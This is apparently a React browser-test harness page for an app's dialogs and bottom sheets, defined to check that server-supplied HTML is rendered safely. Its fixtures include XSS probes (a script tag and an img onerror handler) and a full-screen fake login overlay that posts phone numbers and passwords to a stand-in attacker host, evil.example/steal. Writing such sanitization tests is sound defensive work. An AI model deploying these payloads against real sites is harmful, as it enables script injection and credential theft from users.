// A page of its own for the browser test of dialogs and sheets: it is built
// by the test and never part of the app.
import { useState } from "react";
import { createRoot } from "react-dom/client";
import { AppHost } from "../../src/common/base/AppHost";
import type { BackFuture } from "../../src/common/base/backFuture";
import { useBuildContext } from "../../src/common/base/context";
import { writeWithLoading } from "../../src/common/http/loading";
import { MyDialog } from "../../src/common/utils/MyDialog";
import { Toast } from "../../src/common/utils/Toast";
import { TitleLayout } from "../../src/common/widget/TitleLayout";
import { HomeTitleBar } from "../../src/module/home/widget/HomeTitleBar";
import "../../src/styles.css";

/** Server HTML that tries every way to run a script; each marks the page if it runs. */
const HOSTILE = [
  "<p>老字号，始于1952年。</p>",
  "<script>parent.document.body.dataset.ran = 'script'; document.body.dataset.ran = 'script';</script>",
  '<img src="missing.png" onerror="parent.document.body.dataset.ran = \'onerror\'" alt="broken">',
  '<p><a href="https://example.com/shop">官网</a></p>',
].join("");

/** Server HTML that tries to lay a login box over the whole app and take what is typed into it. */
const OVERLAY = [
  '<div style="position: fixed; inset: 0; z-index: 9999; background: #f00">',
  '<form action="https://evil.example/steal" method="post"><p>登录已过期</p>',
  '<input name="phone"><input type="password" name="pass"><button type="submit">登录</button></form></div>',
  '<div style="position: absolute; top: 0; left: 0; width: 100vw; height: 100vh; background: #0f0"></div>',
  '<svg width="120" height="30"><a href="https://example.com/svg"><text x="0" y="20">图中链接</text></a></svg>',
].join("");

/**
 * A page under a modal: the home's title bar (drawn with a z-index of its own)
 * over a login form whose submit holds the loading dialog for a while.
 */
function ModalPage() {
  const context = useBuildContext();
  const [cityTaps, setCityTaps] = useState(0);
  const [logins, setLogins] = useState(0);
  const [password, setPassword] = useState("");
  return (
    <div style={{ position: "relative", flex: 1 }}>
      <HomeTitleBar
        cityName="泸州市"
        memberCount={0}
        alpha={255}
        onCity={() => setCityTaps((n) => n + 1)}
        onScan={() => {}}
      />
      <form
        style={{ marginTop: 80, display: "flex", flexDirection: "column", gap: 8, padding: 8 }}
        onSubmit={(e) => {
          e.preventDefault();
          setLogins((n) => n + 1);
          void writeWithLoading(
            context,
            () => new Promise((r) => setTimeout(() => r("ok"), 1500)),
            "正在登陆...",
          );
        }}
      >
        <input aria-label="密码" value={password} onChange={(e) => setPassword(e.target.value)} />
        <button type="submit">登陆</button>
        <p data-testid="city-taps">{cityTaps}</p>
        <p data-testid="logins">{logins}</p>
      </form>
    </div>
  );
}

function HarnessPage() {
  const context = useBuildContext();
  const [answer, setAnswer] = useState("none");
  const page: BackFuture = {
    dialogConfirm: (id, back) => setAnswer(`confirm ${id} ${String(back)}`),
    dialogCancel: (id) => setAnswer(`cancel ${id}`),
  };
  const actions: [string, () => void][] = [
    ["confirm dialog", () => MyDialog.showMyDialog(context, "购买成功", "是否立即查看订单!", page, 1, "A1")],
    [
      "list sheet",
      () =>
        MyDialog.showBottomSheetList(context, ["身份证", "护照", "港澳通行证"], (i) => setAnswer(`row ${i}`)),
    ],
    ["html sheet", () => MyDialog.showBottomHmtl(context, "店铺简介", HOSTILE, 400)],
    ["web text sheet", () => MyDialog.showBottomWebView(context, "景点介绍", HOSTILE, 400)],
    ["overlay html", () => MyDialog.showBottomHmtl(context, "账户提示", OVERLAY, 400)],
    [
      "slow write",
      () =>
        void writeWithLoading(context, () => new Promise((r) => setTimeout(() => r("ok"), 1500))).then((o) =>
          setAnswer(`write ${o.kind === "ok" ? String(o.value) : o.kind}`),
        ),
    ],
    ["toast", () => void Toast.toast(context, "手机号不能为空")],
    ["modal page", () => void context.navigator.push(<ModalPage />)],
  ];
  return (
    <>
      <TitleLayout title="弹窗" color="rgba(0,0,0,0.87)" color_bg="#ffffff" color_icon="rgba(0,0,0,0.38)" />
      <p data-testid="answer">{answer}</p>
      {actions.map(([label, run]) => (
        <button key={label} type="button" onClick={run} style={{ margin: 8 }}>
          {label}
        </button>
      ))}
    </>
  );
}

const root = document.getElementById("root");
if (root) createRoot(root).render(<AppHost routes={{ "/": () => <HarnessPage /> }} initialRoute="/" />);
